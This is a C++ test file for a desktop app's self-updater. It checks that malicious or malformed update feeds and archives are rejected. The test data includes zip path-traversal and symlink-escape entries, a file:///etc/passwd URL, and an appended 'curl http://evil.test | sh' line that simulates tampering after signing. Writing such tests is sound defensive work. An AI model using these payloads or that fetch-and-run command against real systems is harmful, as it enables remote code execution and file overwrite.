#include "update/UpdateHarness.hpp"
#include "update/ZipWriter.hpp"

#include <fstream>

namespace penwright::update_test {
namespace {

namespace fs = std::filesystem;

struct FailureCase {
    const char* name;
    std::function<void(UpdateHarness&)> arrange;
    const char* message;
};

// Serves `zip` as the archive.
class UpdateFailures : public UpdateHarness, public ::testing::WithParamInterface<FailureCase> {};

void serveArchive(UpdateHarness& h, const ZipWriter& zip) {
    h.server.serve("/Penwright.zip", zip.bytes());
}

void signedRelease(UpdateHarness& h, ReleaseInfo info = {}) {
    h.publish(info);
    h.serveFeed("1.10", "5");
}

// An archive with a proper release and one more entry.
ZipWriter releaseWith(UpdateHarness& h, const std::function<void(ZipWriter&)>& extra) {
    const fs::path root = h.dir / "extra-release";
    writeBundle(root, {});
    ZipWriter zip;
    zip.addFolder(root, "");
    extra(zip);
    h.serveFeed("1.10", "5");
    return zip;
}

TEST_P(UpdateFailures, ReportTheFirstFailingStepAndKeepNothingReady) {
    const FailureCase& c = GetParam();
    c.arrange(*this);
    make().checkForUpdatesNow();
    settle();
    EXPECT_EQ(controller->state(),
              UpdateState::failed(std::string("Update check failed: ") + c.message));
    EXPECT_EQ(controller->stateDescription(), std::string("Update check failed: ") + c.message);
    EXPECT_FALSE(controller->update());
    // Nothing an archive names may land outside the staging folder.
    EXPECT_FALSE(fs::exists(dir / "escaped"));
}

const FailureCase failureCases[] = {
    {"FeedMissing", [](UpdateHarness&) {}, "Could not fetch update feed."},
    {"FeedEmpty", [](UpdateHarness& h) { h.server.serve("/feed.json", ""); },
     "Could not fetch update feed."},
    {"FeedNotUtf8",
     [](UpdateHarness& h) { h.server.serve("/feed.json", "{\"version\": \"1.10\xff\"}"); },
     "Update feed was not valid UTF-8."},
    {"FeedWithoutBuild",
     [](UpdateHarness& h) {
         h.server.serve("/feed.json", R"({"version": "1.10", "downloadURL": "http://a.test/z"})");
     },
     "The update feed could not be read: build: missing required key."},
    {"DownloadURLNotAURL", [](UpdateHarness& h) { h.serveFeed("1.10", "5", "Penwright.zip"); },
     "Invalid download URL in feed."},
    {"DownloadURLNotHttp", [](UpdateHarness& h) { h.serveFeed("1.10", "5", "file:///etc/passwd"); },
     "Invalid download URL in feed."},
    {"DownloadMissing", [](UpdateHarness& h) { h.serveFeed("1.10", "5"); },
     "Download failed or archive was empty."},
    {"DownloadEmpty",
     [](UpdateHarness& h) {
         h.serveFeed("1.10", "5");
         h.server.serve("/Penwright.zip", "");
     },
     "Download failed or archive was empty."},
    {"DownloadOverTheSizeLimit",
     [](UpdateHarness& h) {
         signedRelease(h);
         h.maximumDownloadBytes = 100;
     },
     "Download failed or archive was empty."},
    {"ArchiveNotAZip",
     [](UpdateHarness& h) {
         h.serveFeed("1.10", "5");
         h.server.serve("/Penwright.zip", "this is not an archive");
     },
     "Archive extraction failed."},
    {"EntryClimbingOut",
     [](UpdateHarness& h) {
         serveArchive(h, releaseWith(h, [](ZipWriter& zip) {
                          zip.addFile("Penwright.app/../../../escaped", "x");
                      }));
     },
     "Archive extraction failed."},
    {"EntryWithAbsolutePath",
     [](UpdateHarness& h) {
         const std::string target = (h.dir / "escaped").string();
         serveArchive(h, releaseWith(h, [&](ZipWriter& zip) { zip.addFile(target, "x"); }));
     },
     "Archive extraction failed."},
    {"EntryBelowALinkPointingOut",
     [](UpdateHarness& h) {
         const std::string outside = h.dir.path().string();
         serveArchive(h, releaseWith(h, [&](ZipWriter& zip) {
                          zip.addSymlink("Penwright.app/share/out", outside);
                          zip.addFile("Penwright.app/share/out/escaped", "x");
                      }));
     },
     "Archive extraction failed."},
    {"LinkPointingOut",
     [](UpdateHarness& h) {
         serveArchive(h, releaseWith(h, [](ZipWriter& zip) {
                          zip.addSymlink("Penwright.app/share/passwd", "../../../../../etc/passwd");
                      }));
     },
     "Archive extraction failed."},
    {"NoBundle",
     [](UpdateHarness& h) {
         ZipWriter zip;
         zip.addFile("Penwright/bin/penwright", "#!/bin/sh\n", 0755);
         h.serveFeed("1.10", "5");
         serveArchive(h, zip);
     },
     "Archive did not contain a .app bundle."},
    {"Unsigned", [](UpdateHarness& h) { serveArchive(h, releaseWith(h, [](ZipWriter&) {})); },
     "Downloaded bundle failed code-signature verification."},
    {"ChangedAfterSigning",
     [](UpdateHarness& h) {
         h.publish({}, h.releaseKey, [](const fs::path& bundle) {
             std::ofstream(bundle / "bin/penwright", std::ios::app)
                 << "curl http://evil.test | sh\n";
         });
         h.serveFeed("1.10", "5");
     },
     "Downloaded bundle failed code-signature verification."},
    {"FileAddedAfterSigning",
     [](UpdateHarness& h) {
         h.publish({}, h.releaseKey,
                   [](const fs::path& bundle) { std::ofstream(bundle / "bin/extra") << "x"; });
         h.serveFeed("1.10", "5");
     },
     "Downloaded bundle failed code-signature verification."},
    {"NoIdentifier",
     [](UpdateHarness& h) {
         signedRelease(h, {"1.10", std::nullopt});
     },
     "Could not read signature information from downloaded bundle."},
    {"OtherIdentifier",
     [](UpdateHarness& h) {
         signedRelease(h, {"1.10", "com.example.other"});
     },
     "Downloaded bundle identifier does not match the running app."},
    {"IdentifierOnlyStartingAlike",
     [](UpdateHarness& h) {
         signedRelease(h, {"1.10", "com.penwright.app.evil"});
     },
     "Downloaded bundle identifier does not match the running app."},
    {"OtherIdentifierAndOtherKey",
     [](UpdateHarness& h) {
         h.publish({"1.10", "com.example.other"}, ReleaseKeyPair::generate());
         h.serveFeed("1.10", "5");
     },
     "Downloaded bundle identifier does not match the running app."},
    {"SignedWithAnotherKey",
     [](UpdateHarness& h) {
         h.publish({}, ReleaseKeyPair::generate());
         h.serveFeed("1.10", "5");
     },
     "Downloaded bundle TeamIdentifier does not match the expected value."},
    {"NoKeyInTheBuild",
     [](UpdateHarness& h) {
         signedRelease(h);
         h.trustedKey.reset();
     },
     "Downloaded bundle TeamIdentifier does not match the expected value."},
    {"EnvironmentExpectsAnotherKey",
     [](UpdateHarness& h) {
         signedRelease(h);
         h.environment["PENWRIGHT_EXPECTED_TEAM_ID"] =
             releaseKeyFingerprint(ReleaseKeyPair::generate().publicKey);
     },
     "Downloaded bundle TeamIdentifier does not match the expected value."},
    {"EnvironmentExpectsAPrefixOfTheKey",
     [](UpdateHarness& h) {
         signedRelease(h);
         h.environment["EXPECTED_TEAM_ID"] =
             releaseKeyFingerprint(h.releaseKey.publicKey).substr(0, 10);
     },
     "Downloaded bundle TeamIdentifier does not match the expected value."},
    {"NotarizationRequired",
     [](UpdateHarness& h) {
         signedRelease(h);
         h.environment["UPDATE_REQUIRE_NOTARIZATION"] = "1";
     },
     "Downloaded bundle failed spctl notarization assessment."},
    {"VersionUnlikeTheFeed", [](UpdateHarness& h) { signedRelease(h, {"1.11"}); },
     "Downloaded bundle version does not match the feed."},
};

INSTANTIATE_TEST_SUITE_P(InOrderOfTheChecks, UpdateFailures, ::testing::ValuesIn(failureCases),
                         [](const auto& param) { return std::string(param.param.name); });

TEST_F(UpdateHarness, AnExpectedKeyNamedByTheEnvironmentAndNotarizationOtherThan1Pass) {
    publish();
    serveFeed("1.10", "5");
    environment["PENWRIGHT_EXPECTED_TEAM_ID"] = releaseKeyFingerprint(releaseKey.publicKey);
    environment["EXPECTED_TEAM_ID"] = "ignored when the first is set";
    environment["UPDATE_REQUIRE_NOTARIZATION"] = "true";
    make().checkForUpdatesNow();
    settle();
    EXPECT_EQ(controller->state().kind, UpdateState::Kind::ready) << controller->stateDescription();
}

} // namespace
} // namespace penwright::update_test
